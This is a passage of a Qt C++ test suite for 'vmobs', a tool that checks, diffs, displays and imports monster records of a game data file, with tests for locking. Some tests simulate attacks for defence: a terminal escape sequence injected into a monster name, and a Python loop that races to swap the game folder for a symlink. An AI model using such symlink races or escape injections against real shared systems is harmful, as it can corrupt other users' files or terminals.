                                                "vmobs.dat: record 5, weapon: warning: unknown colour code \"`x\"",
                                                "vmobs.dat: record 6, death: warning: the text ends in a lone backtick",
                                                "vmobs.dat: record 7, hit_points: warning: 999999 lies outside 3..15, the stock range of level 1",
                                                "vmobs.dat: 3 errors, 4 warnings"};
        QByteArray warned = StockFile();
        PutInt(warned, At(131, ExpAt), 1);
        const QStringList warning{"vmobs.dat: record 131, experience: warning: 1 lies outside 39878..112833, the stock range of level 12",
                                  "vmobs.dat: 0 errors, 1 warning"};
        // The same file and the same lines with two exit codes. Warnings alone leave the code at
        // 0, and --strict turns it into 1.
        QTest::newRow("warnings only") << warned << QStringList{"check"} << 0 << warning;
        QTest::newRow("warnings only, strict") << warned << QStringList{"check", "--strict"} << 1 << warning;
    }
    void check()
    {
        QFETCH(QByteArray, file);
        QFETCH(QStringList, arguments);
        QFETCH(int, exitCode);
        QFETCH(QStringList, lines);
        Game game;
        game.Write(file);
        const Outcome result = game.Run(arguments);
        // Unlike the import, check puts its findings on standard output, as they are the result
        // that was asked for.
        QCOMPARE(QString::fromUtf8(result.out).split('\n', Qt::SkipEmptyParts), lines);
        QCOMPARE(result.exitCode, exitCode);
        QVERIFY(game.Read() == file);
    }

    void diff_data()
    {
        QTest::addColumn<QByteArray>("b");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<QStringList>("lines");
        QByteArray changed = StockFile();
        PutText(changed, At(12, NameAt), "`@Grey Wolf");
        PutInt(changed, At(12, GoldAt), 999);
        QByteArray slack = StockFile();
        // The last but one of the 60 characters of the weapon field, far behind the end of the
        // stock text. The text shown stays the same, but the bytes differ and diff must say so.
        slack[At(1, WeaponAt) + 59] = 'z';
        // 61 is one above the capacity, so the name is shown as the 60 characters that fit. Diff
        // compares such a field like any other and does not refuse the file.
        slack[At(2, NameAt)] = char(61);
        slack.replace(At(2, NameAt) + 1, 60, QByteArray(60, 'n'));
        QTest::newRow("equal") << StockFile() << 0 << QStringList();
        QTest::newRow("two fields") << changed << 1
                                    << QStringList{"record 12, name: \"Grey Wolf\" -> \"`@Grey Wolf\"", "record 12, gold: 159 -> 999"};
        QTest::newRow("slack and length") << slack << 1
                                          << QStringList{"record 1, weapon: the same text, but other bytes after it",
                                                         "record 2, name: \"Cellar Spider\" -> \"" + QString(60, 'n') + "\""};
        // An escape byte, a quote and a backslash in a name come out escaped. Printed raw, the
        // escape sequence would change the colour of the reader's terminal.
        QTest::newRow("control characters quoted") << [] {
            QByteArray b = StockFile();
            PutText(b, At(1, NameAt), "a\x1b[31m\"\\");
            return b;
        }() << 1 << QStringList{"record 1, name: \"Sewer Rat\" -> \"a\\x1b[31m\\\"\\\\\""};
        QTest::newRow("size") << StockFile().left(FileSize - 10) << 1
                              << QStringList{"size: 31309 -> 31299 bytes"};
    }
    void diff()
    {
        QFETCH(QByteArray, b);
        QFETCH(int, exitCode);
        QFETCH(QStringList, lines);
        Game game;
        game.Write(StockFile(), "a.dat");
        game.Write(b, "b.dat");
        const Outcome result = game.Run({"diff", "a.dat", "b.dat"});
        QCOMPARE(QString::fromUtf8(result.out).split('\n', Qt::SkipEmptyParts), lines);
        QCOMPARE(result.exitCode, exitCode);
        QCOMPARE(result.err, QByteArray());
    }

    // A length byte above the capacity that shows the same text is still a
    // difference of bytes.
    void diffLengthByte()
    {
        Game game;
        QByteArray a = StockFile(), b = StockFile();
        // 70 and 90 both exceed 60, so either file shows all 60 characters of the same field.
        // Comparing the shown texts would find no difference; the length byte has to be compared
        // as well.
        a[At(2, NameAt)] = char(70);
        b[At(2, NameAt)] = char(90);
        game.Write(a, "a.dat");
        game.Write(b, "b.dat");
        const Outcome result = game.Run({"diff", "a.dat", "b.dat"});
        QCOMPARE(result.exitCode, 1);
        QCOMPARE(result.out, QByteArray("record 2, name: the same text, but the length byte 70 -> 90\n"));
    }

    void show_data()
    {
        QTest::addColumn<bool>("terminal");
        QTest::addColumn<QStringList>("options");
        QTest::addColumn<bool>("coloured");
        QTest::newRow("pipe") << false << QStringList() << false;
        QTest::newRow("terminal") << true << QStringList() << true;
        QTest::newRow("terminal, --no-colour") << true << QStringList{"--no-colour"} << false;
        QTest::newRow("terminal, NO_COLOR") << true << QStringList{"NO_COLOR=1"} << false;
        QTest::newRow("terminal, --colour=never") << true << QStringList{"--colour=never"} << false;
        QTest::newRow("pipe, --colour=always") << false << QStringList{"--colour=always"} << true;
        QTest::newRow("terminal, NO_COLOR, --colour=always") << true << QStringList{"NO_COLOR=1", "--colour=always"} << true;
    }
    void show()
    {
        QFETCH(bool, terminal);
        QFETCH(QStringList, options);
        QFETCH(bool, coloured);
        Game game;
        QByteArray file = StockFile();
        PutText(file, At(12, NameAt), "Grey `@Wolf\x1b");
        game.Write(file);
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.remove("NO_COLOR");
        environment.insert("TERM", "xterm");
        QStringList arguments{"show", "12"};
        for (const QString& option : options) {
            if (option.contains('=') && !option.startsWith("--"))
                environment.insert(option.section('=', 0, 0), option.section('=', 1));
            else
                arguments << option;
        }
        Outcome result;
        if (terminal) {
            // script gives the command a pseudo-terminal as its standard output.
            QStringList quoted;
            for (const QString& a : QStringList{Vmobs} + arguments)
                quoted << "'" + a + "'";
            result = game.RunProgram("script", {"-q", "-e", "-c", quoted.join(' '), "/dev/null"}, {}, environment);
            result.out.replace("\r\n", "\n");
        } else {
            result = game.Run(arguments, {}, environment);
        }
        QCOMPARE(result.exitCode, 0);
        // The escape in the name is warned of, on standard error (which
        // script mixes into the terminal's output).
        const QByteArray warning = "vmobs: warning: vmobs.dat: control characters (which the game would send to its "
                                   "callers' terminals) in the texts of record 12; vmobs check lists them\n";
        if (terminal) {
            QVERIFY2(result.out.startsWith(warning), result.out.constData());
            result.out.remove(0, warning.size());
        } else {
            QCOMPARE(result.err, warning);
        }
        const QList<QByteArray> lines = result.out.split('\n');
        QCOMPARE(lines.value(0), QByteArray("Monster 12 of 131, level 2"));
        QCOMPARE(lines.value(5), QByteArray("  Strength:     10"));
        QCOMPARE(lines.value(6), QByteArray("  Gold:         159"));
        if (coloured) {
            QCOMPARE(lines.value(1), QByteArray("  Name:         \x1b[32mGrey \x1b[91mWolf\\x1b\x1b[0m"));
            QCOMPARE(lines.value(4), QByteArray("  Weapon:       \x1b[32mHungry Fangs\x1b[0m"));
        } else {
            QCOMPARE(lines.value(1), QByteArray("  Name:         Grey Wolf\\x1b"));
            QCOMPARE(lines.value(4), QByteArray("  Weapon:       Hungry Fangs"));
            QVERIFY(!result.out.contains('\x1b'));
        }
    }

    // A dry run writes nothing, so it does not wait for the writer lock.
    void dryRunTakesNoLock()
    {
        Game game;
        game.Write(StockFile());
        game.Write("number,gold\r\n1,77\r\n", "rows.csv");
        const WriterLock lock(game.Path().toStdString());
        QElapsedTimer clock;
        clock.start();
        const Outcome result = game.Run({"import", "--dry-run", "rows.csv"});
        QVERIFY2(result.exitCode == 0, result.err.constData());
        QCOMPARE(result.out, QByteArray("record 1, gold: 56 -> 77\nvmobs.dat: dry run: 1 field of 1 monster would change; nothing written\n"));
        QVERIFY2(clock.elapsed() < 2500, qPrintable(QString::number(clock.elapsed())));
        QVERIFY(game.Read() == StockFile());
    }

    void twoImportsAtOnceBothLand_data()
    {
        QTest::addColumn<int>("folderMode");  // 0: this user's own folder
        QTest::newRow("own folder") << 0;
        QTest::newRow("another user, folder that cannot be listed but takes new files") << 0333;
        QTest::newRow("another user, folder that can only be entered") << 0111;
        QTest::newRow("another user, folder that takes no new file") << 0555;
    }
    // Each import changes a field of its own; without one writer at a time,
    // the later write brings back the field that the earlier one changed.
    // In another user's folder the imports run as a user who may write the
    // file and, as the folder's mode says, list or add to the folder or not.
    void twoImportsAtOnceBothLand()
    {
        QFETCH(int, folderMode);
        if (folderMode)
            return ImportsRaceInAnotherUsersFolder(folderMode);
        Game game;
        constexpr int Rounds = 40;
        int lost = 0;
        for (int round = 1; round <= Rounds; ++round) {
            game.Write(StockFile());
            game.Write(QByteArray("number,gold\r\n1,") + QByteArray::number(1000 + round) + "\r\n", "gold.csv");
            game.Write(QByteArray("number,hit_points\r\n2,") + QByteArray::number(2000 + round) + "\r\n", "hit.csv");
            QProcess imports[2];
            const char* tables[2] = {"gold.csv", "hit.csv"};
            for (int i = 0; i < 2; ++i) {
                imports[i].setWorkingDirectory(game.Dir());
                imports[i].start(Vmobs, {"import", tables[i]});
            }
            for (QProcess& import : imports) {
                QVERIFY(import.waitForFinished(60000));
                QVERIFY2(import.exitStatus() == QProcess::NormalExit && import.exitCode() == 0,
                         import.readAllStandardError().constData());
            }
            QByteArray expected = StockFile();
            PutInt(expected, At(1, GoldAt), 1000 + round);
            PutInt(expected, At(2, HitAt), 2000 + round);
            lost += game.Read() == expected ? 0 : 1;
        }
        QCOMPARE(lost, 0);
    }

    // A user who may only read the monster file holds every lock it can
    // take on the file and its folder (flock of both, a process's and an open
    // file's read lock): an import goes on at once, says once that it has no
    // lock, and lands.
    void readOnlyUsersLocksHoldNoImportBack()
    {
        SharedGame game;
        game.Write("vmobs.dat", StockFile(), 0644);
        game.Write("rows.csv", "number,gold\r\n1,77\r\n");
        const char* const hold = R"(
import fcntl, os, struct, sys
folder = os.open(".", os.O_RDONLY)
fcntl.flock(folder, fcntl.LOCK_EX)
files = [os.open("vmobs.dat", os.O_RDONLY) for _ in range(3)]
fcntl.flock(files[0], fcntl.LOCK_EX)
fcntl.lockf(files[1], fcntl.LOCK_SH)
F_OFD_SETLK = 37
fcntl.fcntl(files[2], F_OFD_SETLK, struct.pack("hhqqi", fcntl.F_RDLCK, 0, 0, 0, 0))
print("held", flush=True)
sys.stdin.read()
)";
        QProcess holder;
        holder.setWorkingDirectory(game.Dir());
        QStringList holderCommand = SharedGame::AsUser({});
        holderCommand.removeLast();  // vmobs
        // The system's own Python, whatever PATH finds first.
        holderCommand << "/usr/bin/python3" << "-c" << hold;
        holder.start(holderCommand.takeFirst(), holderCommand);
        // The line may come in more than one read.
        QByteArray held;
        while (!held.endsWith('\n') && holder.waitForReadyRead(20000))
            held += holder.readAllStandardOutput();
        QCOMPARE(held, QByteArray("held\n"));

        QProcess import;
        import.setWorkingDirectory(game.Dir());
        QElapsedTimer clock;
        clock.start();
        import.start(Vmobs, {"import", "rows.csv"});
        QVERIFY(import.waitForFinished(60000));
        const qint64 took = clock.elapsed();
        holder.closeWriteChannel();
        QVERIFY(holder.waitForFinished(20000));
        const QByteArray said = import.readAllStandardError();
        QVERIFY2(import.exitCode() == 0, said.constData());
        QCOMPARE(said,
                 QByteArray("vmobs: vmobs.dat: vmobs.dat could not be locked against other writers (a program that "
                            "may only read it holds a lock on it); it is saved all the same.\n"));
        // Far below the writer lock's wait of 5 s.
        QVERIFY2(took < 2000, qPrintable(QString::number(took)));
        QByteArray expected = StockFile();
        PutInt(expected, At(1, GoldAt), 77);
        QVERIFY(game.Read() == expected);
    }

    // The owner of the folder above the game folder swaps the game folder
    // for a link to another folder, over and over, while imports run into
    // the game folder's file by its full name. The read-only file in the
    // other folder, which a save never replaces, stays as it was.
    void folderSwappedForALinkMeanwhile()
    {
        SharedGame game;
        const QString above = game.Root() + "/above", other = game.Root() + "/other";
        QVERIFY(QDir().mkdir(above) && QDir().mkdir(other));
        QVERIFY(QDir().rename(game.Dir(), above + "/game"));
        const QByteArray theirs = RandomBytes(FileSize, 5);
        {
            QFile file(other + "/vmobs.dat");
            QVERIFY(file.open(QIODevice::WriteOnly));
            QCOMPARE(file.write(theirs), qint64(FileSize));
        }
        QVERIFY(::chmod(QFile::encodeName(other + "/vmobs.dat"), 0444) == 0);
        const struct stat before = StatusOf(other + "/vmobs.dat");
        {
            QFile file(above + "/game/vmobs.dat");
            QVERIFY(file.open(QIODevice::WriteOnly));
            QCOMPARE(file.write(StockFile()), qint64(FileSize));
        }
        QFile rows(game.Root() + "/rows.csv");
        QVERIFY(rows.open(QIODevice::WriteOnly) && rows.write("number,gold\r\n1,77\r\n") > 0);
        rows.close();
        QVERIFY(::chown(QFile::encodeName(above), SharedGame::User(), SharedGame::User()) == 0);

        QProcess swapper;
        QStringList swap = SharedGame::AsUser({});
        swap.removeLast();
        // As fast as the system swaps two names: one rename that exchanges
        // the folder and a link to the other folder.
        swap << "/usr/bin/python3" << "-c" << R"(
import ctypes, os, sys
os.chdir(sys.argv[1])
os.symlink("../other", "link")
renameat2 = ctypes.CDLL(None, use_errno=True).renameat2
AT_FDCWD, RENAME_EXCHANGE = -100, 2
while True:
    renameat2(AT_FDCWD, b"game", AT_FDCWD, b"link", RENAME_EXCHANGE)
)" << above;
        swapper.start(swap.takeFirst(), swap);
        QVERIFY(swapper.waitForStarted());
        int landed = 0;
        for (int run = 0; run < 300; ++run) {
            QProcess import;
            import.start(Vmobs, {"-f", above + "/game/vmobs.dat", "import", game.Root() + "/rows.csv", "--force"});
            QVERIFY(import.waitForFinished(60000));
            landed += import.exitCode() == 0 ? 1 : 0;
        }
        ::kill(pid_t(swapper.processId()), SIGKILL);
        swapper.waitForFinished(20000);
        QFile after(other + "/vmobs.dat");
        QVERIFY(after.open(QIODevice::ReadOnly));
        QVERIFY(after.readAll() == theirs);
        const struct stat now = StatusOf(other + "/vmobs.dat");
        QCOMPARE(now.st_ino, before.st_ino);
        QCOMPARE(now.st_mode & 07777, mode_t(0444));
        QCOMPARE(QDir(other).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                 QStringList{"vmobs.dat"});
        qInfo("%d of 300 imports landed in the game folder", landed);
    }

    void importWaitsForTheWriterLock_data()
    {
        QTest::addColumn<bool>("released");
        QTest::newRow("released after a second: the import lands") << true;
        QTest::newRow("held on: the import gives up, the file as it was") << false;
    }
    // The lock is held here as the editor's save holds it.
    void importWaitsForTheWriterLock()
    {
        QFETCH(bool, released);
        Game game;
        game.Write(StockFile());
        game.Write("number,gold\r\n1,77\r\n", "rows.csv");
        auto lock = std::make_unique<WriterLock>(game.Path().toStdString());
        QProcess import;
        import.setWorkingDirectory(game.Dir());
        QElapsedTimer clock;
        clock.start();
        import.start(Vmobs, {"import", "rows.csv"});
        QVERIFY(import.waitForStarted());
        if (released) {
            QTest::qWait(1000);
            QCOMPARE(import.state(), QProcess::Running);
            lock.reset();
        }
        QVERIFY(import.waitForFinished(60000));
        QByteArray expected = StockFile();
        if (released) {
            QVERIFY2(import.exitCode() == 0, import.readAllStandardError().constData());
            PutInt(expected, At(1, GoldAt), 77);
        } else {
            QCOMPARE(import.exitCode(), 2);
            // The holder, this test program, is named.
            QCOMPARE(import.readAllStandardError(),
                     QStringLiteral("vmobs: vmobs.dat: Another program (tst_vmobs, process %1) is writing vmobs.dat; "
                                    "nothing was saved. Try again when it has finished.\n")
                         .arg(::getpid())
                         .toUtf8());
            QVERIFY(clock.elapsed() >= 4500);
        }
        QVERIFY(game.Read() == expected);
        QCOMPARE(game.Entries(), QStringList({"rows.csv", "vmobs.dat"}));
    }
};

// The guiless main creates a QCoreApplication, so the tests run without a display. The class is
// declared in a source file, which is why the code that moc generates has to be included after it.
QTEST_GUILESS_MAIN(TestVmobs)
#include "tst_vmobs.moc"
